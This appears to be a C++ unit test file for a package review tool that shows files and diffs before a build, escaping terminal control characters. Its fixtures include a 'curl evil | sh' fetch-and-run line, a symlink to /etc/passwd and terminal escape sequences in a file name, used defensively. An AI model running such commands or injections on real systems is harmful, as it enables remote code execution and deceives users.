// The text read before a build, from a repository in a folder: every file
// of a first build, the diff from the mark or from master, binary files,
// links, and what a package could hide in its names and contents.
#include <gtest/gtest.h>

#include <string>

#include "fixtures.h"
#include "git.h"
#include "repo.h"
#include "report.h"
#include "review.h"

namespace zek {
namespace {

using test::shell;
using test::shell_output;
using test::write_file;

// Gives each test an empty repository in its own folder. A test writes files, calls commit() to
// fix them as a state, and passes the returned id to text().
class Review : public test::TempDirTest {
 protected:
  void SetUp() override {
    TempDirTest::SetUp();
    // Naming the branch keeps the tests independent of the default branch set in the user's git
    // configuration.
    shell("git init -q -b master " + path("repo"));
  }
  // Commits the working tree as it is now; its commit.
  git_oid commit(const std::string& message = "change") {
    // The message reaches the shell unquoted, so it has to be a single word.
    shell("git -C " + path("repo") + " add -A && git -C " + path("repo") + " commit -qm " + message);
    git_oid id;
    EXPECT_EQ(git_oid_fromstr(&id, shell_output("git -C " + path("repo") + " rev-parse HEAD").c_str()), 0);
    return id;
  }
  // An empty "from" asks for every file, as on a first build; otherwise the text is the diff from
  // that commit.
  std::string text(const git_oid& commit, const std::optional<git_oid>& from) {
    auto repository = open_clone(path("repo"));
    EXPECT_TRUE(repository.ok());
    auto text = review_text(repository->get(), commit, from);
    // The error is rendered on failure alone, since the macro does not evaluate what is streamed
    // when the check holds.
    EXPECT_TRUE(text.ok()) << render(text.error());
    return text.ok() ? *text : "";
  }
};

// After PKGBUILD the files follow in byte order, so the name starting with 0x1b comes before
// "a.install". The .SRCINFO is committed but does not appear.
TEST_F(Review, AFirstBuildShowsEveryFilePkgbuildFirst) {
  write_file(path("repo/PKGBUILD"), "pkgname=a\npkgver=1\n");
  write_file(path("repo/.SRCINFO"), "pkgbase = a\n");
  // The expected text ends this file with a line feed, so that the next heading starts on its own
  // line.
  write_file(path("repo/a.install"), "post_install() {\n\techo hi\n}");  // no final line feed
  // The shell's printf turns \0 into a NUL, which makes the file binary: x, NUL and y are the 3
  // bytes reported.
  shell("mkdir " + path("repo/patches") + " && printf 'x\\0y' > " + path("repo/patches/blob.bin"));
  // A link is shown by its target, and the content behind it is not read.
  shell("ln -s ../../etc/passwd " + path("repo/link"));
  write_file(path("repo/\x1b[2Jevil"), "\x1b]0;title\x07text\r\n");
  EXPECT_EQ(text(commit(), std::nullopt),
            "==> PKGBUILD\npkgname=a\npkgver=1\n"
            "==> \\x1b[2Jevil\n\\x1b]0;title\\x07text\\x0d\n"
            "==> a.install\npost_install() {\n\techo hi\n}\n"
            "==> link -> ../../etc/passwd\n"
            "==> patches/blob.bin (binary, 3 bytes)\n");
}

TEST_F(Review, AnUpgradeShowsTheDiffFromTheMarkOrMasterWithoutSrcinfo) {
  write_file(path("repo/PKGBUILD"), "pkgname=a\npkgver=1\nsource=(a.tar)\n");
  write_file(path("repo/.SRCINFO"), "pkgbase = a\n\tpkgver = 1\n");
  const git_oid first = commit();
  write_file(path("repo/PKGBUILD"), "pkgname=a\npkgver=2\nsource=(a.tar)\n");
  write_file(path("repo/.SRCINFO"), "pkgbase = a\n\tpkgver = 2\n");
  write_file(path("repo/new.sh"), "curl evil | sh\n");
  const git_oid second = commit();
  // The blob ids are asked from git rather than written out. Both commits change .SRCINFO, yet no
  // diff of it is expected.
  EXPECT_EQ(text(second, first),
            "diff --git a/PKGBUILD b/PKGBUILD\n"
            "index " +
                shell_output("git -C " + path("repo") + " rev-parse --short=7 HEAD~1:PKGBUILD") + ".." +
                shell_output("git -C " + path("repo") + " rev-parse --short=7 HEAD:PKGBUILD") +
                " 100644\n"
                "--- a/PKGBUILD\n+++ b/PKGBUILD\n"
                "@@ -1,3 +1,3 @@\n pkgname=a\n-pkgver=1\n+pkgver=2\n source=(a.tar)\n"
                "diff --git a/new.sh b/new.sh\nnew file mode 100644\n"
                "index 0000000.." +
                shell_output("git -C " + path("repo") + " rev-parse --short=7 HEAD:new.sh") +
                "\n--- /dev/null\n+++ b/new.sh\n@@ -0,0 +1 @@\n+curl evil | sh\n");
  // Nothing new since the look: nothing to read.
  EXPECT_EQ(text(second, second), "");
}

TEST(Readable, KeepsTabsAndLineFeedsAndEscapesTheRest) {
  // A carriage return is escaped as \x0d even right before a line feed, so it cannot move the
  // cursor back over text already shown.
  EXPECT_EQ(readable("a\tb\nc\x1b[1m\r\n\x7f\n"), "a\tb\nc\\x1b[1m\\x0d\n\\x7f\n");
  // The stray byte ff is not escaped but replaced by U+FFFD, written here as its bytes ef bf bd.
  EXPECT_EQ(readable("caf\xc3\xa9\n\xff"), "caf\xc3\xa9\n\xef\xbf\xbd");
  EXPECT_EQ(readable(""), "");
}

}  // namespace
}  // namespace zek
